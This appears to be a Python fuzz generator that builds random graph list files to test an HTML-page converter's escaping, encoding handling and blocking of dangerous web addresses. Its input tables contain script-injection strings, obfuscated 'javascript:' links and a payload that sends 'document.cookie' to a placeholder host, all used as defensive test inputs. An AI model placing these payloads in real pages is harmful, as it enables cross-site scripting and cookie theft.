#!/usr/bin/env python3
"""Random list files for cross-checking the converter against tests/reference/reference.py.

    generate.py --seed S --count N --out DIR

Each case gets a directory of its own under DIR (so that pages never collide, whatever the
file name), and the path to hand to the converter is printed on standard output, one case
a line.  The path is not always simple: it may be absolute, start with "./", hold "//",
dots in directory names, quotes, backslashes and other characters that reach the page
through the "Encoding Error!" notice.

The cases cover valid graphs of every shape, every kind of validation finding, notice
graphs for bad headers and undecodable bytes, byte-order marks, odd white space and line
ends, headers that name their section only after full upper-casing, hostile characters in
every field, web addresses that would run script in every disguise next to those that may
be opened, and the file faults (missing list file, list file that is a directory or its
own page, page path taken by a directory).
"""

import argparse
import os
import random
import sys

# ---------------------------------------------------------------------------------------
# Building blocks

# The white space of list files (line ends aside), and runs of it between words.
WHITE = ["\t", "\x0b", "\x0c", "\x1c", "\x1d", "\x1e", "\x1f", " ", "\u0085", "\u00a0",
         "\u1680"] + [chr(c) for c in range(0x2000, 0x200b)] + ["\u2028", "\u2029", "\u202f",
                                                                "\u205f", "\u3000"]
SEPARATORS = [" ", " ", " ", "  ", "\t", "\t\t", " \t ", "\u3000", " \u3000\t"] + WHITE

# Characters that look like white space, or are near it, but do not separate words.
NOT_WHITE = ["\u200b", "\u180e", "\ufeff", "\u2060", "\u00ad", "\x00", "\x01", "\x08",
             "\x1b", "\x7f", "\x80", "\x9f", "\u2027", "\u202a", "\u200c", "\u200d",
             "\u2800", "\u3164", "\uffa0", "\u115f", "\u0084", "\u0086"]

HOSTILE = ["'", "\\", "\\'", "</script>", "</SCRIPT>", "<ScRiPt", "<script", "<!--", "-->",
           "<!-", "</scrip", "<\\/script>", "&", "&amp;", "\"", "<", ">", "<u>", "</u>",
           "<img src=x>", "\x01", "\x08", "\x0e", "\x1b", "\x7f", "\x00", "${x}", "`",
           "\\x3c", "\\u2028", "@", "_", "__", "\u00e9", "e\u0301", "\ud55c\uad6d",
           "\U0001f600", "\ufffe", "\uffff", "\U0010ffff", "\ufdd0", "\u0130",
           "<\u017fcript", "</\u017fcript", "<scr\u0130pt", "</s\u0441ript", "</script\x00",
           "<!\u2014", "\u017f", "\u00df", "</", "<</script>", "<!--<script>", "%41", "?", "#",
           "#x"]

PLAIN = ["p1", "p2", "Person", "Place", "red", "box", "Hong_Gildong", "Seoul", "knows",
         "bornIn", "parentOf", "pages/hong.html", "pictures/seoul.jpg", "a", "B", "b",
         "x_y_z", "\ud64d\uae38\ub3d9", "\uc11c\uc6b8", "N\u00e9e", "null", "NULL", "Null",
         "0", "1", "2", "3", "-1", "1.0", "http://example.test/a?b=c&d=e#f", "C:\\maps\\x.jpg"]

COLOURS = ["red", "navy", "#ff0000", "rgb(1,2,3)", "gold", "null", "Red"]
NODE_SHAPES = ["ellipse", "box", "circle", "star", "database", "diamond", "dot", "text",
               "null", "image", "circularImage"]
ARROW_WORDS = ["line", "both", "moving-arrows", "inverse", "sequence", "Sequence",
               "SEQUENCE", "arrow", "Line", "BOTH", "Inverse", "sEquence", "to", "from",
               "null", "moving-Arrows", "sequences", "line'"]
REL_OPTIONS = ["0", "1", "2", "3", "4", "01", "00", "x", "null", "-0", "1.0", "\uff11"]
NODE_OPTIONS = ["0", "1", "2", "3", "01", "null", "-1", "\uff12", "9"]

# Headers that name a section, some only after full case mapping: long s, sharp s,
# dotless i, "n preceded by apostrophe" and ligatures.
GOOD_HEADERS = {
    "PROJECT": ["#PROJECT", "#project", "#Project notes", "#\u0131\u0131 project",
                "#PROJECT CLASS", "#\ufb01 project", "#proJect"],
    "CLASS": ["#CLASS", "#classes", "#Class list", "#cla\u017f\u017f", "#cla\u00df",
              "#\ufb00 class", "#classification", "# class", "#\tclass",
              "#cla\u017fs relation", "#CLASS LINK"],
    "RELATION": ["#RELATION", "#relations", "#Relat\u0131on", "#rel\u0251tion RELATION",
                 "#relat\u0131on\u017f", "#RELATION NODE", "#\u00a0relation"],
    "NODE": ["#NODE", "#nodes", "#Linked nodes", "#\u0149ode", "#n\u00f6de NODE", "#NODE END",
             "#\u3000node", "#node\u2028list"],
    "LINK": ["#LINK", "#links", "#l\u0131nk", "#L\u0131NKS", "#END LINK", "#\ufb02ink link",
             "#link\x0bs"],
    "END": ["#END", "#end", "#Legend", "#the end", "#\u00e9nd end", "#ENDE"],
}

# Headers that name no section (some nearly do: Kelvin sign, capital sharp s and dotless j,
# which have no upper-case form of their own, digits, Cyrillic, ligatures).
BAD_HEADERS = ["#Notes", "#pro\u0237ect", "#CLA\u1e9e", "##", "#N0DE",
               "#lin\u212a", "#CL ASS", "#\u0441lass", "#\ufb01",
               "#\ufb05", "#stra\u00dfe", "#\u0149", "#it's", "#a\\b", "#</script>", "#<!--x",
               "#\u2028", "#x\u2028y", "#x\u2029y", "#tab\there", "#\x01\x7f", "#\ud55c\uae00",
               "#\u0390\u1f80", "#\u01f0\u1e96", "#'\\'", "# ", "#\x00NODE",
               "#\ufeffx", "#LIN K", "#Nod e", "#PR0JECT", "#\u0587", "#EN D",
               "#<SCRIPT>alert(1)</SCRIPT>", "#<\u017fcript>", "#</\u017fcript", "#\u00e9\u00e8",
               "#\U0001f600"]

SORT_IDS = ["B", "a", "b", "\u00e9", "e\u0301", "\uffff", "\ue000", "\ufffd",
            "\U0001f600", "\U00010000", "\ud7ff", "a\x00", "a\x01", "Z", "_", "10", "9",
            "\u0131", "I"]

# Characters whose upper-case form is not themselves, many of them several characters long.
CASED = [c for c in map(chr, range(0x20000)) if c.upper() != c and not c.isspace()]

BAD_UTF8 = [b"\x80", b"\xbf", b"\xc0\x80", b"\xc1\xbf", b"\xe0\x80\x80", b"\xe0\x9f\xbf",
            b"\xf0\x80\x80\x80", b"\xf0\x8f\xbf\xbf", b"\xed\xa0\x80", b"\xed\xbf\xbf",
            b"\xf4\x90\x80\x80", b"\xf5\x80\x80\x80", b"\xf8\x88\x80\x80\x80", b"\xfc",
            b"\xfe", b"\xff", b"\xc3", b"\xe2\x82", b"\xf0\x9f\x98", b"\xc3\xc3",
            b"\xe2\x28\xa1", b"\xc0\xaf", b"\xff\xfe", b"\xfe\xff"]

# Valid sequences near the edges of the encoding.
EDGE_UTF8 = ["\u007f", "\u0080", "\u07ff", "\u0800", "\ud7ff", "\ue000", "\ufffd", "\uffff",
             "\U00010000", "\U0010ffff", "\ufdef", "\U0001fffe"]


# Web addresses: schemes that a page must not open and the six that it may, in any letter
# case, with letters escaped (%6A, %4a, once or twice), characters that the browser drops
# (as they are or escaped) in front and inside, and relative addresses that hold a colon or
# a "%" that escapes nothing.  None of these characters separates words.
BLOCKED_SCHEMES = ["javascript", "vbscript", "data", "blob", "about", "C", "c", "x-y+z.1",
                   "httpx", "mailt", "file2", "JavaScript", "JAVASCRIPT"]
ALLOWED_SCHEMES = ["http", "https", "ftp", "file", "mailto", "tel", "HTTPS", "MailTo"]
DROPPED = ["\x00", "\x01", "\x08", "\x0e", "\x1b", "%00", "%01", "%09", "%0A", "%0d", "%20",
           "%1F", "%1c"]
KEPT = ["\x7f", "%7F", "%C3", "%ff", "%E2%80%8B", "\u200b", "\u017f", "\ud55c", "%", "%2", "%g1",
        "/", "#", "?"]
AFTER_SCHEME = ["alert(1)", "fetch('//x.test/'+document.cookie)", "//x.test/a?b=c&d=e#f", "",
                "text/html,<script>PWN()</script>", "/maps/x.htm", "\\maps\\x.htm", "%", "%2",
                "blank", "+82-2-000", "hong@x.test", "\ud55c\uad6d"]
RELATIVE = ["pages/hong.html", "../up.html", "\ud55c\uad6d:1.html", "?q=a:b", "#top",
            "/javascript:x", "./javascript:x", "#javascript:x", "1x:y", ":x", "pages/a:b.html",
            "%", "%2", "a%2", "%zz", "%%36Aavascript:", "%25%36%41avascript:", "%javascript:"]


def web_address(rng):
    if rng.random() < 0.25:
        return rng.choice(RELATIVE) + rng.choice(["", "", rng.choice(AFTER_SCHEME)])
    name = rng.choice(BLOCKED_SCHEMES if rng.random() < 0.7 else ALLOWED_SCHEMES)
    out = []
    if rng.random() < 0.3:
        out = [rng.choice(DROPPED if rng.random() < 0.7 else KEPT)
               for _ in range(rng.randint(1, 3))]
    for c in name:
        r = rng.random()
        if r < 0.15:
            c = rng.choice(["%%%02X", "%%%02x"]) % ord(c)
        elif r < 0.16:
            c = "%%25%02X" % ord(c)  # decoded once, it is an escape again, and no letter
        elif r < 0.3:
            c = c.swapcase()
        out.append(c)
        if rng.random() < 0.05:
            out.append(rng.choice(DROPPED if rng.random() < 0.7 else KEPT))
    out.append(rng.choice([":"] * 6 + ["%3A", "%3a", "%253A", "", "%"]))
    out.append(rng.choice(AFTER_SCHEME))
    return "".join(out)


class Case:
    def __init__(self, rng):
        self.rng = rng
        self.lines = []   # logical lines: ("h", text) or ("d", [words]) or ("raw", text)

    def header(self, section):
        self.lines.append(("h", self.rng.choice(GOOD_HEADERS[section])))

    def data(self, words):
        self.lines.append(("d", list(words)))


def word(rng, plain_weight=0.7):
    r = rng.random()
    if r < plain_weight:
        base = rng.choice(PLAIN)
    elif r < 0.9:
        base = rng.choice(PLAIN) + rng.choice(HOSTILE) + rng.choice(["", rng.choice(PLAIN)])
    else:
        base = rng.choice(HOSTILE) + rng.choice(HOSTILE)
    if rng.random() < 0.1:
        base += rng.choice(NOT_WHITE + EDGE_UTF8)
    return base


def unique_words(rng, n, prefix):
    out = []
    for i in range(n):
        w = prefix + str(i)
        if rng.random() < 0.3:
            w = rng.choice(["", w]) + rng.choice(HOSTILE) + str(i)
        if rng.random() < 0.1:
            w = w.replace("'", "")
        out.append(w.replace("'", "q") if rng.random() < 0.5 else w)
    # two words that differ only through quote and "@" would meet after reading
    seen, result = set(), []
    for i, w in enumerate(out):
        key = w.replace("'", "@")
        if key in seen:
            w = prefix + "u" + str(i)
            key = w
        seen.add(key)
        result.append(w)
    return result


def label_word(rng):
    w = rng.choice(["Hong_Gildong", "Seoul", "New_York", "_", "a_b_c", "\ud64d_\uae38\ub3d9",
                    "x", "Kim_s_house", "<b>bold</b>", "a&b", "\"q\"", "</script>",
                    "<!--c-->", "\\n", "x\\", "_lead", "trail_", "<script>x</script>",
                    "\x01ctl", "\ufeffbom", "1<2>0", "null"])
    if rng.random() < 0.3:
        w += rng.choice(HOSTILE).replace("'", "").replace("@", "")
    return w


def optional_tail(rng, fields):
    """Trailing fields: sometimes left out, sometimes "null", sometimes surplus words."""
    cut = rng.randint(1, len(fields))
    out = fields[:cut]
    if cut == len(fields) and rng.random() < 0.3:
        out += [word(rng) for _ in range(rng.randint(1, 3))]
    return out


# ---------------------------------------------------------------------------------------
# Graph shapes

def valid_graph(case, n_classes=None, n_rel=None, n_nodes=None, n_links=None):
    rng = case.rng
    n_classes = rng.randint(1, 5) if n_classes is None else n_classes
    n_rel = rng.randint(1, 6) if n_rel is None else n_rel
    n_nodes = rng.randint(1, 12) if n_nodes is None else n_nodes
    n_links = rng.randint(0, 12) if n_links is None else n_links
    classes = unique_words(rng, n_classes, rng.choice(["C", "Person", "\ud074", "k"]))
    rels = unique_words(rng, n_rel, rng.choice(["r", "knows", "rel"]))
    ids = unique_words(rng, n_nodes, rng.choice(["p", "n", "\ub178", "id"]))
    order = ["PROJECT", "CLASS", "RELATION", "NODE", "LINK", "END"]
    if rng.random() < 0.3:
        rng.shuffle(order)
    if n_nodes == 0:
        n_links = 0
    parts = {}

    cl = []
    for name in classes:
        fields = [name, rng.choice(COLOURS + [word(rng)]),
                  rng.choice(NODE_SHAPES + [word(rng)])]
        cl.append(optional_tail(rng, fields))
        if rng.random() < 0.15:   # a later class of the same name; the first one counts
            cl.append([name, rng.choice(COLOURS), rng.choice(NODE_SHAPES)])
    parts["CLASS"] = cl

    rl = []
    for name in rels:
        alias = rng.choice(["null", "alias", word(rng), "\ubcc4\uba85", "a<b>"])
        fields = [name, alias, rng.choice(ARROW_WORDS), rng.choice(REL_OPTIONS)]
        rl.append(optional_tail(rng, fields))
        if rng.random() < 0.1:
            rl.append([name, "other", rng.choice(ARROW_WORDS), rng.choice(REL_OPTIONS)])
    parts["RELATION"] = rl

    nl = []
    for nid in ids:
        url1 = rng.choice(["null", "pages/hong.html", word(rng), "http://x.test/?a='1'&b=2",
                           web_address(rng), web_address(rng)])
        url3 = rng.choice(["null", "null", "pictures/seoul.jpg", word(rng), "a\"b.png"])
        fields = [nid, rng.choice(classes), label_word(rng), url1, url3,
                  rng.choice(NODE_OPTIONS)]
        cut = rng.randint(3, 6)
        f = fields[:cut]
        if cut == 6 and rng.random() < 0.3:
            f += [word(rng) for _ in range(rng.randint(1, 3))]
        nl.append(f)
    parts["NODE"] = nl

    ll = []
    for _ in range(n_links):
        f = [rng.choice(ids), rng.choice(ids), rng.choice(rels)]
        if rng.random() < 0.2:
            f += [word(rng) for _ in range(rng.randint(1, 3))]
        ll.append(f)
    parts["LINK"] = ll
    parts["PROJECT"] = [[word(rng) for _ in range(rng.randint(1, 4))]]
    parts["END"] = [[word(rng) for _ in range(rng.randint(1, 3))]] if rng.random() < 0.5 else []

    for section in order:
        rows = parts[section]
        if not rows and rng.random() < 0.5:
            continue
        # a section may be split over several headers of the same word
        if len(rows) > 2 and rng.random() < 0.2:
            k = rng.randint(1, len(rows) - 1)
            case.header(section)
            for r in rows[:k]:
                case.data(r)
            case.header("END")
            case.data([word(rng), word(rng)])
            case.header(section)
            for r in rows[k:]:
                case.data(r)
        else:
            case.header(section)
            for r in rows:
                case.data(r)
    return classes, rels, ids


def faulty_graph(case):
    rng = case.rng
    classes, rels, ids = valid_graph(case, n_nodes=rng.randint(1, 8), n_links=rng.randint(0, 8))
    faults = rng.sample(["dup", "label", "class", "relation", "source", "target", "short",
                         "case"], rng.randint(1, 4))
    case.header("NODE")
    for fault in faults:
        if fault == "dup":
            dup = rng.choice(ids)
            for _ in range(rng.randint(1, 3)):
                case.data([dup, rng.choice(classes), label_word(rng)])
            # ids whose order differs between code points, UTF-16 units and letter case
            for dup in rng.sample(SORT_IDS, rng.randint(1, 4)):
                for _ in range(rng.randint(2, 3)):
                    case.data([dup, rng.choice(classes), "l"])
        elif fault == "label":
            case.data(["L" + str(rng.randint(0, 99)), rng.choice(classes),
                       rng.choice(["Kim's_house", "a@b", "'", "''", "@", "x'<script>",
                                   "\\'"])])
        elif fault == "class":
            case.data(["K" + str(rng.randint(0, 99)),
                       rng.choice(["Nobody", classes[0].upper() + "x", classes[0] + "'",
                                   "</script>", "null"]), "lbl"])
        elif fault == "case":
            case.data(["Q" + str(rng.randint(0, 99)), classes[0].swapcase() + "\u0307",
                       "lbl"])
    case.header("LINK")
    for fault in faults:
        if fault == "relation":
            case.data([rng.choice(ids), rng.choice(ids), rng.choice(["nope", "'", "<!--"])])
        elif fault == "source":
            case.data(["ghost" + rng.choice(HOSTILE), rng.choice(ids), rng.choice(rels)])
        elif fault == "target":
            case.data([rng.choice(ids), "ghost" + rng.choice(HOSTILE), rng.choice(rels)])
        elif fault == "short":
            case.header("NODE")
            case.data(["short", rng.choice(classes)])
            case.header("LINK")
            case.data(["short", rng.choice(ids), rng.choice(rels)])
            case.data(["one", "two"])
    if rng.random() < 0.3:   # all three reference faults on one link, then more links
        case.data(["s?", "t?", "r?"])
        case.data(["s2?", "t2?", "r2?"])


def big_graph(case):
    valid_graph(case, n_classes=8, n_rel=8, n_nodes=case.rng.randint(60, 200),
                n_links=case.rng.randint(60, 300))


def headers_only(case):
    rng = case.rng
    for _ in range(rng.randint(0, 6)):
        case.header(rng.choice(list(GOOD_HEADERS)))


def stray_lines(case):
    """Data before any header, after END, and lines of one character."""
    rng = case.rng
    case.data(["before", "any", "header"])
    case.data(["p1", "Person", "x"])
    valid_graph(case)
    case.header("END")
    case.header("NODE") if rng.random() < 0.5 else None
    case.data(["late", rng.choice(["Person", "C0", "k0"]), "late_node"])


# ---------------------------------------------------------------------------------------
# Rendering the lines to bytes

def one_char_line(rng):
    return rng.choice(["#", "'", "a", "\ud55c", "\U0001f600", "_", "\\", "<", "\x01", "@",
                       "\ufeff", "\u200b", "x"])


def render(case, messy):
    rng = case.rng
    lines = []
    for kind, value in case.lines:
        if messy and rng.random() < 0.15:
            lines.append(rng.choice(["", rng.choice(SEPARATORS), one_char_line(rng),
                                     rng.choice(SEPARATORS) + one_char_line(rng)
                                     + rng.choice(SEPARATORS)]))
        if kind == "d":
            if messy:
                text = "".join(w + rng.choice(SEPARATORS) for w in value[:-1]) + value[-1]
            else:
                text = " ".join(value)
        else:
            text = value
        if messy and rng.random() < 0.3:
            text = rng.choice(SEPARATORS) + text
        if messy and rng.random() < 0.3:
            text = text + rng.choice(SEPARATORS)
        lines.append(text)
    if not messy:
        ends = ["\n"]
    else:
        ends = rng.choice([["\n"], ["\r\n"], ["\r"], ["\n", "\r\n", "\r"]])
    out = []
    for line in lines:
        out.append(line)
        out.append(rng.choice(ends))
    if out and rng.random() < 0.2:
        out.pop()   # no line end after the last line
    return "".join(out)


def make_bytes(rng, kind):
    case = Case(rng)
    messy = rng.random() < 0.6
    if kind == "valid":
        valid_graph(case)
    elif kind == "faulty":
        faulty_graph(case)
    elif kind == "big":
        big_graph(case)
    elif kind == "headers_only":
        headers_only(case)
    elif kind == "stray":
        stray_lines(case)
    elif kind == "empty":
        return rng.choice([b"", b"\n", b"\r\n\r\n", b" \t\n", b"\xef\xbb\xbf", b"#", b"x\n"])
    elif kind == "bad_header":
        valid_graph(case)
        at = rng.randint(0, len(case.lines))
        case.lines.insert(at, ("h", rng.choice(BAD_HEADERS)))
        if rng.random() < 0.3:
            case.lines.insert(rng.randint(at + 1, len(case.lines)), ("h", rng.choice(BAD_HEADERS)))
    elif kind in ("bad_utf8", "bad_utf8_and_header"):
        valid_graph(case, n_nodes=rng.randint(1, 4), n_links=rng.randint(0, 3))
        if kind == "bad_utf8_and_header":
            case.lines.insert(rng.randint(0, 2), ("h", rng.choice(BAD_HEADERS)))
        data = render(case, messy).encode("utf-8")
        for _ in range(rng.randint(1, 2)):
            at = rng.choice([0, len(data), rng.randint(0, len(data))])
            data = data[:at] + rng.choice(BAD_UTF8) + data[at:]
        return data
    elif kind == "edge_utf8":
        valid_graph(case, n_nodes=rng.randint(1, 4))
        text = render(case, messy)
        for _ in range(3):
            at = rng.randint(0, len(text))
            text = text[:at] + rng.choice(EDGE_UTF8) + text[at:]
        return text.encode("utf-8")
    elif kind == "bom":
        valid_graph(case)
        if rng.random() < 0.3:
            case.lines.insert(0, ("h", rng.choice(BAD_HEADERS)))
        text = render(case, messy)
        return rng.choice([b"\xef\xbb\xbf", b"\xef\xbb\xbf\xef\xbb\xbf",
                           b"\xef\xbb\xbf \xef\xbb\xbf"]) + text.encode("utf-8")
    elif kind == "cased_header":
        # the upper-casing shows in the issue of the notice
        text = "".join(rng.choice(CASED if rng.random() < 0.8 else PLAIN + HOSTILE)
                       for _ in range(rng.randint(1, 40)))
        for section in GOOD_HEADERS:
            text = text.replace(section.lower(), "")
        valid_graph(case, n_nodes=1, n_links=0)
        case.lines.insert(rng.randint(0, len(case.lines)), ("h", "#" + text))
    elif kind == "long_line":
        valid_graph(case, n_nodes=2, n_links=1)
        long_word = "".join(rng.choice(PLAIN + HOSTILE) for _ in range(rng.randint(3000, 12000)))
        long_word = "".join(c for c in long_word if c not in "'@#" and not c.isspace())
        at = rng.randint(0, len(case.lines))
        case.lines.insert(at, ("d", [long_word, "C0", long_word]))
        case.lines.insert(at, ("h", "#NODE"))
        if rng.random() < 0.5:
            case.lines.append(("h", "#" + long_word))
    elif kind == "random_bytes":
        pool = [b"\n", b"\r", b"#", b"#NODE\n", b" ", b"'", b"\\", b"\xef\xbb\xbf",
                b"\x00", b"\xc3\xa9", b"\xe2\x80\xa8", b"\xf0\x9f\x98\x80", b"a", b"<",
                b"\xed\x9f\xbf", b"\xee\x80\x80", b"\xf4\x8f\xbf\xbf"]
        data = b"".join(rng.choice(pool) for _ in range(rng.randint(1, 200)))
        if rng.random() < 0.5:
            data += bytes([rng.randint(0x80, 0xff)])
        return data
    elif kind == "utf16":
        valid_graph(case, n_nodes=rng.randint(1, 3))
        text = render(case, False)
        if rng.random() < 0.5:
            text = "".join(c for c in text if ord(c) < 128)
            return text.encode(rng.choice(["utf-16-le", "utf-16-be"]))
        return text.encode(rng.choice(["utf-16", "utf-16-le", "utf-16-be"]))
    else:
        raise ValueError(kind)
    return render(case, messy).encode("utf-8")


KINDS = [("valid", 30), ("faulty", 22), ("big", 3), ("headers_only", 3), ("stray", 5),
         ("empty", 3), ("bad_header", 10), ("bad_utf8", 8), ("bad_utf8_and_header", 3),
         ("edge_utf8", 3), ("bom", 5), ("utf16", 3), ("file_fault", 2), ("cased_header", 5),
         ("long_line", 2), ("random_bytes", 3)]


# ---------------------------------------------------------------------------------------
# File names and paths

NAME_PARTS = ["family", "x", "\uac00\uc871", "it's", "a\\b", "<!--c", "<script", "sp ace",
              "q'\\'", "tab\t", "\u2028ls", "", "-dash", "\u00fcml", "back\\"]
EXTENSIONS = [".lst", ".lst", ".old.lst", "", ".txt", ".a.b", ".", ".LST", ".htm.lst"]


def list_path(rng, root, index):
    directory = os.path.join(root, "c%04d" % index + rng.choice(["", "", "", ".d", ".x.y",
                                                                 "\\w", " s'"]))
    name = rng.choice(NAME_PARTS) + rng.choice(EXTENSIONS)
    if name in ("", "."):
        name = "family"
    return directory, name


def shown_path(rng, directory, name):
    path = os.path.join(directory, name)
    r = rng.random()
    if r < 0.15:
        return os.path.abspath(path)
    if r < 0.25 and not os.path.isabs(path):
        return "./" + path
    if r < 0.3:
        return path.replace("/", "//")
    return path


def file_fault(rng, directory, name, data):
    """A case whose list file cannot be converted: returns the path to hand over."""
    os.makedirs(directory, exist_ok=True)
    kind = rng.choice(["missing", "is_dir", "own_page", "page_is_dir", "own_page_symlink",
                       "own_page_hardlink", "page_exists_missing_list"])
    base = name.split(".")[0] or "family"
    lst = os.path.join(directory, base + ".lst")
    page = os.path.join(directory, base + ".htm")
    if kind == "missing":
        return lst
    if kind == "is_dir":
        os.makedirs(lst)
        return lst
    if kind == "own_page":
        with open(page, "wb") as f:
            f.write(data)
        return page
    if kind == "page_is_dir":
        with open(lst, "wb") as f:
            f.write(data)
        os.makedirs(page)
        return lst
    if kind == "page_exists_missing_list":
        with open(page, "wb") as f:
            f.write(b"an earlier page\n")
        return lst
    with open(page, "wb") as f:
        f.write(data)
    if kind == "own_page_symlink":
        os.symlink(base + ".htm", lst)
    else:
        os.link(page, lst)
    return lst


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--seed", type=int, default=1)
    ap.add_argument("--count", type=int, default=500)
    ap.add_argument("--out", required=True)
    args = ap.parse_args()
    rng = random.Random(args.seed)
    kinds = [k for k, _ in KINDS]
    weights = [w for _, w in KINDS]
    out = sys.stdout
    for index in range(args.count):
        kind = rng.choices(kinds, weights)[0]
        directory, name = list_path(rng, args.out, index)
        if kind == "file_fault":
            data = make_bytes(rng, "valid")
            path = file_fault(rng, directory, name, data)
            out.write(path + "\n")
            continue
        data = make_bytes(rng, kind)
        os.makedirs(directory, exist_ok=True)
        path = os.path.join(directory, name)
        with open(path, "wb") as f:
            f.write(data)
        if rng.random() < 0.1:   # an earlier page, to be replaced whole
            cut = name.split(".")[0]
            with open(os.path.join(directory, cut + ".htm"), "wb") as f:
                f.write(b"stale page\r\n" * 500)
        out.write(shown_path(rng, directory, name) + "\n")


if __name__ == "__main__":
    main()
